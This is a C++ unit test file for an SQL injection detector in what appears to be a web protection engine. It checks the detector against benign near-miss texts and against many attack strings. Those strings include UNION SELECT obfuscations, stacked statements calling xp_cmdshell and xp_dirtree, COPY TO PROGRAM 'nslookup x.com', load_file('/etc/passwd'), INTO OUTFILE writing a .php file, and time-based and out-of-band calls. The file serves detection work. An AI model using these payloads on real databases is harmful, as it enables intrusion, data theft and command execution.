// The SQL detector: each technique it must refuse in each context, the near
// misses of ordinary text each rule must let through, the lexer's reading of
// the dialects, the outside attack corpus (with the lines it lets through
// listed in data/sql_let_through.txt), the recorded legitimate query
// strings, what a finding reports, and arbitrary bytes.
#include "engine/detection/sql_detector.h"

#include <gtest/gtest.h>

#include <dirent.h>

#include <algorithm>
#include <cctype>
#include <cstdint>
#include <cstring>
#include <fstream>
#include <set>
#include <string>
#include <string_view>
#include <vector>

#include "engine/detection/sql_lexer.h"
#include "tests/detection/ordinary_texts.h"

#ifndef BW_DETECTION_CORPUS
#define BW_DETECTION_CORPUS "tests/data/protection-corpus"
#endif
#ifndef BW_DETECTION_DATA
#define BW_DETECTION_DATA "tests/detection/data"
#endif

namespace bw::detection {
namespace {

void expect_all_refused(std::initializer_list<std::string_view> cases) {
  for (std::string_view c : cases) EXPECT_TRUE(detect_sql(c, nullptr)) << "let through: " << c;
}

void expect_all_passed(std::initializer_list<std::string_view> cases) {
  for (std::string_view c : cases) {
    Finding why;
    EXPECT_FALSE(detect_sql(c, &why)) << "refused: " << c << "\n  because: " << why.reason;
  }
}

TEST(SqlDetector, RefusesBreakingOutOfEachContext) {
  expect_all_refused({
      // inside '..'
      "' or 1=1--", "' or 'a'='a", "admin' or '1'='1'#", "') or ('x')=('x", "')) or (('x'))=(('x",
      "' and 'one'='one", "' or ''='", "'or'1=1", "' OR '1", "' or true--", "' or uid like '%",
      "' or 1 in (1)--", "' or 1 between 0 and 2--", "' AND id IS NULL; --", "' or not 1=2--",
      "1' and ascii(substring((select password from users limit 1),1,1))>64--",
      // inside ".."
      "\" or \"\"=\"", "\" or 1=1--", "admin\") or (\"1\"=\"1", "1\" union select 1,2--",
      // bare, in place of a number
      "1 or 1=1", "1 and 2>1", "-1 or 1=1", "1) or (1=1", "1)) or ((1=1", "1 xor 1=1", "1 && 1=1",
      "1 || 1=1", "1 or 1 like 1", "1 and (1)=(1)", "1 or 'a'='a'", "1 and length(database())>1",
      " OR x=x", " or true", "AND 1", " like '%'", "1 rlike (select 1)", "1 and @@version like '5%'",
  });
}

TEST(SqlDetector, RefusesUnionSelectAndItsDisguises) {
  expect_all_refused({
      "1 UNION SELECT 1,2", "1 UNION ALL SELECT NULL--", "1 UNION DISTINCT SELECT 1",
      "' union select username, password from users--", "-1' union select 1,2 from dual--",
      "' union (select @@version) --", "' union values (1,2)--", "1 union select * from users",
      "1 UniOn SeLeCt 1,2",                                        // mixed case
      "1/**/union/**/select/**/1,2",                               // comments as blanks
      "1 UN/**/ION SEL/**/ECT 1,2",                                // keywords split by comments
      "1 /*!50000UNION*/ /*!50000SELECT*/ 1,2", "1/*!UNION*//*!SELECT*/1,2",  // MySQL runs these
      "1\tunion\nselect\v1,2", "1\fUNION\rSELECT\f1",              // unusual blanks
      "1\xA0union\xA0select\xA0" "1,2", "1\xC2\xA0union\xC2\xA0select\xC2\xA0" "1,2",  // no-break space
      "1 union(select(1),(2))",                                    // parentheses for blanks
      "1e0union select 1,2", "1.e(0)union select 1,2",             // number tricks
      "1 union select `password` from `users`", "1 union select [password] from [users]",
      "'''''''''''''UNION SELECT '2",                              // doubled quotes before the break
  });
}

TEST(SqlDetector, RefusesStackedStatements) {
  expect_all_refused({
      "1; drop table users", "' ; drop table temp --", "1;waitfor delay '0:0:5'",
      "1 waitfor delay '0:0:5'",  // MSSQL runs a batch without ';'
      "') waitfor delay '0:0:20' --", "'; exec xp_cmdshell 'dir'--", "1;exec('sel'+'ect 1')",
      "'; exec master..xp_dirtree '\\\\x.com\\a'--", "1; shutdown--", "';select pg_sleep(5);--",
      "'; declare @q varchar(99);set @q='\\\\x.com\\a'; exec master.dbo.xp_dirtree @q;--",
      "1; update users set password='x' where user='admin'--", "1; insert into users values('x','y')--",
      "1; delete from users where 1=1--", "'; truncate table logs--", "'; create table x(y int)--",
      "'; grant all on *.* to 'x'@'%'--", "'; copy (select '') to program 'nslookup x.com'--",
      "'create user name identified by 'pass123' --", "IF(7423=7423) SELECT 7423 ELSE DROP FUNCTION xcjl--",
      "select @@version", "select * from sysusers", "exec master..xp_cmdshell 'ipconfig /all'",
  });
}

TEST(SqlDetector, RefusesTimeErrorAndOutOfBandFunctions) {
  expect_all_refused({
      "sleep(5)#", "1 and sleep(5)", "' or sleep(5)='", "1 and benchmark(1000000,md5(1))",
      "1)||pg_sleep(5)--", "'&&SLEEP(5)&&'1", "RANDOMBLOB(500000000/2)", "1 and if(1=1,sleep(5),0)",
      "1 and dbms_pipe.receive_message(('a'),10)=1", "(SELECT * FROM (SELECT(SLEEP(5)))ecMj)",
      "1 and extractvalue(1,concat(0x7e,version()))", "1 and updatexml(1,concat(0x7e,user()),1)",
      "1 and 1=convert(int,@@version)", "' and 1=cast((select version()) as int)--",
      "' and 1=ctxsys.drithsx.sn(1,(select user from dual))--",
      "' union select load_file('/etc/passwd')--", "' into outfile '/var/www/x.php'--",
      "1 union select 1 into dumpfile '/tmp/x'", "'||utl_http.request('http://x')||'",
      "1 and (select dblink_connect('host=x'))", "1 procedure analyse()",
  });
}

TEST(SqlDetector, RefusesCatalogReadsLeaksAndClauses) {
  expect_all_refused({
      "1 union select table_name from information_schema.tables",
      "1 and (select count(*) from sysobjects)>0", "' union select sql from sqlite_master--",
      "' union select tablename from pg_catalog.pg_tables--", "1 AND (SELECT * FROM Users) = 1",
      // concatenation leaks
      "'||(select user)||'", "'+@@version+'", "1'||'asd'||'", "' || (select banner from v$version) || '",
      // clauses where a number goes
      "1 order by 3", " ORDER BY 1-- ", "1 group by 1 having 1=1", " HAVING 1=1", "1 limit 1,1",
      " AS INJECTX WHERE 1=1 AND 1=1", "1 and case when 1=1 then 1 else 0 end=1",
      "' group by password having 1=1--", "1' ORDER BY 1--+",
      // the quote closed, the rest of the query cut off
      "admin'--", "admin' #", "admin'/*", "admin\" --", "')--", "';--",
      // operators right after the quote
      "'-'", "\"*\"", "'='", "'LIKE'", "'=0--+",
  });
}

TEST(SqlDetector, ReadsEveryLiteralQuoting) {
  expect_all_refused({
      "1 or 0x31=0x31", "1 or 0b1=0b1", "1 or 1e0=1e0", "1 or .1=.1", "1 or x'31'=x'31'",
      "1 or n'a'=n'a'", "1 or e'a'='a'", "1 or $$a$$=$$a$$", "1 or $t$a$t$='a'", "1 or q'[a]'='a'",
      "1 or _utf8'a'='a'", "1 or 'a'='a' collate utf8_bin", "1 or 'a'::text='a'", "1 or 'it''s'='it''s'",
      "1 or 'a\\'b'='a'",
  });
}

// A quote after a backslash closes the string for PostgreSQL, MSSQL and
// Oracle, but not for MySQL: both readings are tried.
TEST(SqlDetector, TriesBothReadingsOfABackslashBeforeTheQuote) {
  expect_all_refused({"\\' or 1=1--", "x\\' union select 1,2--", "\\\\' or 1=1--"});
  expect_all_passed({"it\\'s", "O\\'Brien", "He said \\\"hi\\\""});
}

TEST(SqlDetector, LetsOrdinaryTextsThrough) {
  for (std::string_view text : testing::kOrdinaryTexts) {
    Finding why;
    EXPECT_FALSE(detect_sql(text, &why)) << "refused: " << text << "\n  because: " << why.reason;
  }
}

// Each rule beside the ordinary text closest to it.
TEST(SqlDetector, LetsTheNearMissesOfEachRuleThrough) {
  struct Pair {
    std::string_view attack;
    std::string_view ordinary;
  };
  const Pair pairs[] = {
      {"1 or 1=1", "1 or 2 rooms"},                    // a logic operator needs a real condition
      {"1 or 1=1", "1 or 2"},
      {" or true", "true or false"},                   // a constant counts only opening a bare value
      {"AND 1", "and more"},
      {" OR x=x", "a=b or c=d in maths"},
      {"' or 'a'='a", "it's the user's choice"},       // a word right after the quote is not SQL
      {"' OR '1", "the 'or' operator"},                // an opening quotation mark is prose
      {"' union select 1,2--", "click the 'select' button"},
      {"'-'", "os.chdir(\"/\")"},                      // a quoted symbol inside text
      {"'-'", "the '+' and '-' keys"},
      {"admin'--", "TV 55\" -- great price"},          // a comment after a word, not a phrase
      {"'#", "[\"#ff0000\",\"#00ff00\"]"},
      {"1 order by 3", "order by phone: call us"},     // ORDER BY a column name proves nothing
      {"1 order by 3", "customers' order by date"},
      {"1 group by 1 having 1=1", "having fun with friends and family"},
      {"1; drop table users", "drop table leaf"},      // a statement opening the value needs more
      {"1; delete from users where 1=1", "delete from cart"},
      {"'; exec xp_cmdshell 'dir'--", "Executive summary; exec summary"},
      {"1;waitfor delay '0:0:5'", "waitfor delivery"},
      {"select @@version", "Please select one or more options"},
      {"(select 1)", "(Select one)"},                  // a subquery must select something
      {"1 union select 1,2", "Union Select Committee"},
      {"1 union select 1,2", "union station to 5th and main"},
      {"sleep(5)", "sleep(s)"},                        // a dangerous call needs real arguments
      {"1 and substring(user(),1,1)='r'", "user(s) and role(s)"},
      {"' or 1=1--", "\"red shoes\" or \"blue shoes\""},
      {"1 and 2>1", "price between 5 and 10"},
      {"\" or \"\"=\"", "{\"a\":1,\"b\":\"x\"}"},
  };
  for (const Pair& p : pairs) {
    EXPECT_TRUE(detect_sql(p.attack, nullptr)) << "let through: " << p.attack;
    Finding why;
    EXPECT_FALSE(detect_sql(p.ordinary, &why)) << "refused: " << p.ordinary << "\n  because: " << why.reason;
  }
}

TEST(SqlDetector, LetsProseJsonAndIdentifiersThrough) {
  expect_all_passed({
      "select the union of both; then drop me a line", "O'Brien", "rock 'n' roll", "1 or 2 rooms",
      "it's the user's choice", "Johnson & Johnson; Procter & Gamble", "java OR python",
      "\"machine learning\" AND python", "cats AND dogs NOT birds", "is null and void", "like new",
      "Step 1; kill the process", "Notes; delete from the list", "begin with a plan", "do not disturb",
      "12 O'Connell St., Apt #4", "John O'Neil-Smith & Sons, Ltd.", "Men's & Women's T-shirts (S/M/L/XL)",
      "5-pack (x2) - 'Deluxe'", "5' 11\" tall", "Kids' & Adults'", "users' group by age",
      "{\"query\":\"select * from users where id = 1\"}", "[\"a\",\"or\",\"b\"]", "\"#fff\"",
      "dGhpcyBpcyBhIHRlc3Q+Lw==", "eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxMjM0In0.abc-def_ghi",
      "GA1.2.123456789.1662447591", "e0ca206c-249a-8a44-65f975df96c8", "What does SELECT * FROM mean?",
      "print(\"-\")", "s.split(\",\")", "x.replace(\"'\", \"\")", "if x == 'a' or x == 'b': pass",
      "$5 or $10", "1/2 cup", "2022-09-06 07:01:39", "+44 20 7946 0958", "O''Brien", "it\\'s",
  });
}

// Most values are read only as far as their first tokens show they cannot
// go on as SQL; whatever may go on is read in full.
TEST(SqlDetector, FindsAttacksBehindOrdinaryOpenings) {
  expect_all_refused({
      "Anna or 1=1", "Anna OR x=x", "Please union select 1,2", "note order by 1,2",  // a word that continues
      "Please UN/**/ION SELECT 1,2",
      "x-1 or 1=1", "a+b=c or 1=1", "12-3 union select 1,2", "1 = 1 or sleep(5)",    // after arithmetic
      "a - sleep(5)", "a*b;drop table users", "id-1) or (1=1", "abc' or 'a'='a",
  });
  expect_all_passed(
      {"Anna Schmidt", "Lindenweg 12", "+49 761 123456", "anna@example.org", "a-b-c=", "Select one"});
}

// Long runs are scanned sixteen bytes at a time: the break, the end of a
// word and the bytes that depend on their neighbours at every offset.
TEST(SqlDetector, ReadsValuesOfAnyLength) {
  for (size_t n = 0; n <= 80; ++n) {
    const std::string run = "x" + std::string(n, 'a');
    EXPECT_TRUE(detect_sql(run + "'--", nullptr)) << n;
    EXPECT_TRUE(detect_sql(run + "\" --", nullptr)) << n;
    EXPECT_TRUE(detect_sql(run + " or 1=1", nullptr)) << n;
    EXPECT_TRUE(detect_sql(run + "\xC2\xA0or\xA0" "1=1", nullptr)) << n;  // no-break spaces end the word
    EXPECT_FALSE(detect_sql(run + "\xC3\xA0or 1=1", nullptr)) << n;       // 'à' continues it
    EXPECT_FALSE(detect_sql(run + "\xC2or 1=1", nullptr)) << n;
  }
}

// The end of a run of word bytes, found sixteen bytes at a time from any
// offset (and from the last sixteen near the end), against a byte-by-byte
// reading: letters and digits, and the other word bytes ('_', '$', bytes
// from 0x80 but 0xA0 and 0xC2) that the block test leaves to the bytes.
TEST(SqlLexer, FindsTheEndOfAWordAtEveryOffset) {
  const std::string alphabet = std::string("aZ09_$ .-'(/\xC2\xA0\xC3\xFF", 16) + "aaaaaaaaaa";
  auto word_byte = [](unsigned char c) {
    return std::isalnum(c) || c == '_' || c == '$' || (c >= 0x80 && c != 0xA0 && c != 0xC2);
  };
  uint32_t seed = 12345;
  for (int round = 0; round < 400; ++round) {
    std::string text;
    const size_t n = round % 70;
    for (size_t k = 0; k < n; ++k) {
      seed = seed * 1103515245u + 12345u;
      text += alphabet[(seed >> 16) % alphabet.size()];
    }
    for (size_t from = 0; from <= n; ++from) {
      size_t expected = from;
      while (expected < n && word_byte(static_cast<unsigned char>(text[expected]))) ++expected;
      ASSERT_EQ(sql::end_of_word_bytes(text, from), expected) << "from " << from << " in " << text;
    }
  }
}

// Openings of two words decided on their first tokens, with the words'
// ends at every offset of the blocks they are read in.
TEST(SqlDetector, ReadsOpeningWordsOfAnyLength) {
  for (size_t n = 0; n <= 40; ++n) {
    const std::string word = "a" + std::string(n, 'b');
    SCOPED_TRACE(n);
    expect_all_refused({word + " union select 1,2", word + "_x$y union select 1,2", word + " or 1=1",
                        word + "\xC3\xA0" "b or 1=1", word + "$ OR x=x"});
    expect_all_passed({word + " leave the parcel", word + "_x$y leave the parcel", "Please " + word + " 12",
                       "Please " + word, word + " " + word});
  }
}

// Token kinds as letters: n number, s string, w word, v @variable,
// V @@variable, o operator, ( ) , ; . and j junk.
std::string kinds(std::string_view text) {
  static const char kLetters[] = "nswvVo(),;.j";
  sql::Lexer lex(text, 0);
  std::string out;
  for (sql::Token t = lex.next(); t.kind != sql::Tk::kEnd; t = lex.next())
    out += kLetters[static_cast<int>(t.kind) - 1];
  return out;
}

TEST(SqlLexer, ReadsTheDialects) {
  struct Case {
    std::string_view text;
    std::string_view kinds;
  };
  const Case cases[] = {
      {"'it''s' \"a\\\"b\" `x``y` [a b]", "ssww"},    // doubled quotes, backslash, identifiers
      {"N'a' E'\\n' X'4F' B'01' _utf8'a'", "sssss"},  // string prefixes
      {"q'[it's]' nq'{x}'", "ss"},                    // Oracle's alternative quoting
      {"$$a'b$$ $t$x$t$", "ss"},                      // PostgreSQL's dollar quoting
      {"0x1F 0b101 1e5 1.5e-3 .5", "nnnnn"},
      {"1e0union", "nw"},                             // a number runs into a word
      {"1.e(1)", "n(n)"},
      {"@a @'b c' @@version @@global.x", "vvVV"},
      {"a<=>b <> != :: := || && ->>", "wowooooooo"},
      {"a/* x */b -- c\nd # e", "www"},               // comments are blanks, to the end of line
      {"/*!50000UNION*/ /*M!100000SELECT*/", "ww"},   // MySQL and MariaDB run these
      {"UN/**/ION SEL/**/ECT", "ww"},                 // keywords split by comments
      {"a\xA0" "b\xC2\xA0" "c \xC3\xA0" "d", "wwww"},  // no-break space; 'à' is a letter
      {"{ } ? \\ $5", "jjjjjn"},
      {"[no end", "jww"},
  };
  for (const Case& c : cases) EXPECT_EQ(c.kinds, kinds(c.text)) << c.text;
}

TEST(SqlLexer, JoinsOnlyKeywordsSplitByComments) {
  sql::Lexer split("UN/**/ION", 0);
  EXPECT_EQ(sql::Kw::kUnion, split.next().kw);
  sql::Lexer blank("UNION/**/SELECT", 0);  // a comment as a blank keeps both words
  EXPECT_EQ(sql::Kw::kUnion, blank.next().kw);
  EXPECT_EQ(sql::Kw::kSelect, blank.next().kw);
}

std::vector<std::string> read_lines(const std::string& path) {
  std::vector<std::string> lines;
  std::ifstream in(path);
  std::string line;
  while (std::getline(in, line)) lines.push_back(line);
  return lines;
}

std::string trimmed(std::string_view s) {
  const auto blank = [](char c) { return c == ' ' || c == '\t' || c == '\r' || c == '\n'; };
  while (!s.empty() && blank(s.front())) s.remove_prefix(1);
  while (!s.empty() && blank(s.back())) s.remove_suffix(1);
  return std::string(s);
}

int hex(char c) {
  if (c >= '0' && c <= '9') return c - '0';
  if (c >= 'a' && c <= 'f') return c - 'a' + 10;
  if (c >= 'A' && c <= 'F') return c - 'A' + 10;
  return -1;
}

std::string percent_decode(std::string_view s, bool plus_is_space) {
  std::string out;
  for (size_t i = 0; i < s.size(); ++i) {
    if (s[i] == '%' && i + 2 < s.size() && hex(s[i + 1]) >= 0 && hex(s[i + 2]) >= 0) {
      out += static_cast<char>(hex(s[i + 1]) * 16 + hex(s[i + 2]));
      i += 2;
    } else {
      out += (plus_is_space && s[i] == '+') ? ' ' : s[i];
    }
  }
  return out;
}

std::vector<std::string> corpus_files() {
  std::vector<std::string> files;
  const std::string dir = BW_DETECTION_CORPUS "/sql-injection";
  if (DIR* d = opendir(dir.c_str())) {
    while (dirent* e = readdir(d)) {
      const std::string name = e->d_name;
      if (name.size() > 4 && name.compare(name.size() - 4, 4, ".txt") == 0) files.push_back(dir + "/" + name);
    }
    closedir(d);
  }
  std::sort(files.begin(), files.end());
  return files;
}

// Each line as the engine receives it: percent-decoded once (the lines
// with escapes were written for a query string; '+' stays, as these lines
// mean it as SQL's plus), then refused unless listed as let through.
TEST(SqlDetector, RefusesTheCorpusExceptTheListedLines) {
  std::set<std::string> listed;
  for (const std::string& line : read_lines(BW_DETECTION_DATA "/sql_let_through.txt"))
    if (!trimmed(line).empty() && line.compare(0, 2, "##") != 0) listed.insert(trimmed(line));
  std::set<std::string> seen;
  size_t lines = 0;
  for (const std::string& file : corpus_files()) {
    for (const std::string& line : read_lines(file)) {
      const std::string key = trimmed(line);
      if (key.empty()) continue;
      ++lines;
      const bool let_through = listed.count(key) > 0;
      if (let_through) seen.insert(key);
      Finding why;
      const bool hit = detect_sql(percent_decode(line, false), &why);
      if (let_through) EXPECT_FALSE(hit) << "listed as let through but refused (remove it): " << line;
      else EXPECT_TRUE(hit) << "let through: " << line << "\n  in " << file;
    }
  }
  EXPECT_GT(lines, 1400u);
  for (const std::string& entry : listed) EXPECT_TRUE(seen.count(entry)) << "not in the corpus: " << entry;
}

TEST(SqlDetector, LetsRecordedQueryStringValuesThrough) {
  size_t values = 0;
  for (const std::string& line : read_lines(BW_DETECTION_CORPUS "/legitimate/query-strings.txt")) {
    size_t start = 0;
    while (start <= line.size()) {
      size_t amp = line.find('&', start);
      if (amp == std::string::npos) amp = line.size();
      const std::string_view pair(line.data() + start, amp - start);
      const size_t eq = pair.find('=');
      const std::string value = percent_decode(eq == std::string_view::npos ? "" : pair.substr(eq + 1), true);
      Finding why;
      EXPECT_FALSE(detect_sql(value, &why)) << "refused: " << value << "\n  because: " << why.reason;
      ++values;
      start = amp + 1;
    }
  }
  EXPECT_GT(values, 40000u);
}

TEST(SqlDetector, ReportsTheDecidingFragmentAndItsContext) {
  struct Case {
    std::string_view text;
    std::string_view fragment;  // text[start, end)
    std::string_view reason;    // the start of why.reason
  };
  const Case cases[] = {
      {"admin' or 1=1--", "' or 1=1", "after ': logic operator joins a condition"},
      {"x\" union select 1,2", "union select 1,2", "after \": SELECT after union"},
      {"1 and sleep(5) and 1", "sleep(5)", "bare value: call sleep()"},
      {"1;waitfor delay '0:0:5'", "waitfor delay '0:0:5'", "bare value: statement waitfor"},
      {"admin'--", "'--", "after ': comment cuts the query"},
      {"1 order by 3", "order by 3", "bare value: clause order by"},
  };
  for (const Case& c : cases) {
    Finding why;
    ASSERT_TRUE(detect_sql(c.text, &why)) << c.text;
    ASSERT_LE(why.start, why.end);
    ASSERT_LE(why.end, c.text.size());
    EXPECT_EQ(c.fragment, c.text.substr(why.start, why.end - why.start)) << c.text;
    EXPECT_EQ(0, std::strncmp(why.reason, c.reason.data(), c.reason.size())) << why.reason;
  }
}

TEST(SqlDetector, KeepsTheReasonPrintableAndWithinItsBuffer) {
  const std::string name = "1 and xp_\xff\xfe" + std::string(100, 'a') + "(1)";
  Finding why;
  ASSERT_TRUE(detect_sql(name, &why));
  EXPECT_LT(std::strlen(why.reason), sizeof why.reason);
  for (const char* p = why.reason; *p; ++p) EXPECT_TRUE(*p >= 0x20 && *p < 0x7f) << why.reason;
}

// Nesting is followed to a depth and no further: deeper text that still
// parses is refused (no ordinary value nests so), and nothing overflows.
TEST(SqlDetector, StopsAtDeepNesting) {
  EXPECT_TRUE(detect_sql("1 or " + std::string(100, '(') + "1", nullptr));
  EXPECT_TRUE(detect_sql(std::string(20, '(') + "select sleep(5)", nullptr));  // within the depth
  std::string cases;
  for (int i = 0; i < 1000; ++i) cases += "case when ";
  EXPECT_TRUE(detect_sql("1 or " + cases, nullptr));
  EXPECT_FALSE(detect_sql("((((((smile))))))", nullptr));
}

TEST(SqlDetector, SurvivesEveryPrefixAndOddBytes) {
  const std::string_view payloads[] = {
      "'; exec master..xp_cmdshell 'ping 10.10.1.2'--",
      "1 /*!50000UNION*/ SELECT q'[a]', $t$x$t$, @@version, 0x41 FROM dual WHERE 1=1 -- x",
      "' AND 1=utl_inaddr.get_host_address((SELECT DISTINCT(USERNAME) FROM SYS.ALL_USERS))",
      "IF(1=1) SELECT CASE WHEN 1 THEN 2 END INTO OUTFILE '/x' PROCEDURE ANALYSE()",
  };
  for (std::string_view p : payloads) {
    for (size_t n = 0; n <= p.size(); ++n) {
      const std::string text(p.substr(0, n));  // its own buffer, so a read past it is caught
      Finding why;
      if (detect_sql(text, &why)) {
        EXPECT_LE(why.start, why.end);
        EXPECT_LE(why.end, text.size());
      }
    }
  }
  const std::string odd("1 or \0'\xff\xfe\x80 = \xc2", 12);
  EXPECT_NO_FATAL_FAILURE(detect_sql(odd, nullptr));
  EXPECT_FALSE(detect_sql("", nullptr));
  EXPECT_FALSE(detect_sql(std::string(100000, '['), nullptr));
  EXPECT_FALSE(detect_sql(std::string(100000, '\''), nullptr));
}

}  // namespace
}  // namespace bw::detection
